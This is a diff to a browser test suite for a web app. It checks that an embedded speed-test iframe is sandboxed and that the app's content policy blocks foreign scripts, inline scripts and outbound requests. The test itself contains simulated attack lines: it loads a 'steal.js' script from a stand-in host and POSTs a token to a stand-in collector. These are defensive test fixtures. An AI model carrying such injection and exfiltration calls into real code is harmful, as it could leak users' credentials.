@@ -89,7 +89,10 @@ describe('the web app in Chromium', () => {
     await button(page, 'Speed test').click();
     await waitForPath(page, '/extras/speed');
     await page.getByText('Speed Test', { exact: true }).waitFor();
-    expect(await page.locator('iframe').getAttribute('src')).toContain('speed.cloudflare.com');
+    const frame = page.locator('iframe');
+    expect(await frame.getAttribute('src')).toContain('speed.cloudflare.com');
+    // The page runs its scripts and forms, and cannot move the app's window.
+    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms');
     await button(page, 'Back').click();
     await waitForPath(page, '/');
 
@@ -111,6 +114,36 @@ describe('the web app in Chromium', () => {
 
     // The root's screening ran and logged its result (development build).
     await eventually(() => consoleLines.some((l) => /isTrustedEmail: (true|false)/.test(l)), true);
+    await context.close();
+  });
+
+  it('runs under a content policy that refuses what it does not name: foreign and inline scripts, other hosts', async () => {
+    const { context, page, policyViolations } = await freshPage(browser);
+    await page.goto(`${site.url}/welcome`);
+    await button(page, 'Sign in').waitFor();
+
+    // As text: the test's compiled functions would carry helpers the page lacks.
+    const outcome = await page.evaluate(`(async () => {
+      const foreign = document.createElement('script');
+      foreign.src = 'https://scripts.example/steal.js';
+      document.head.append(foreign);
+      const inline = document.createElement('script');
+      inline.textContent = 'window.inlineRan = true;';
+      document.head.append(inline);
+      const sent = await fetch('https://collector.example/', { method: 'POST', body: 'token' }).then(() => true, () => false);
+      return { inlineRan: window.inlineRan === true, sent };
+    })()`);
+
+    expect(outcome).toEqual({ inlineRan: false, sent: false });
+    await eventually(() => policyViolations.length >= 3, true);
+    const refused = policyViolations.splice(0);
+    expect(refused).toEqual(
+      expect.arrayContaining([
+        expect.stringMatching(/^script-src-elem refused https:\/\/scripts\.example\/steal\.js/),
+        expect.stringMatching(/^script-src-elem refused inline/),
+        expect.stringMatching(/^connect-src refused https:\/\/collector\.example/),
+      ]),
+    );
     await context.close();
   });
 
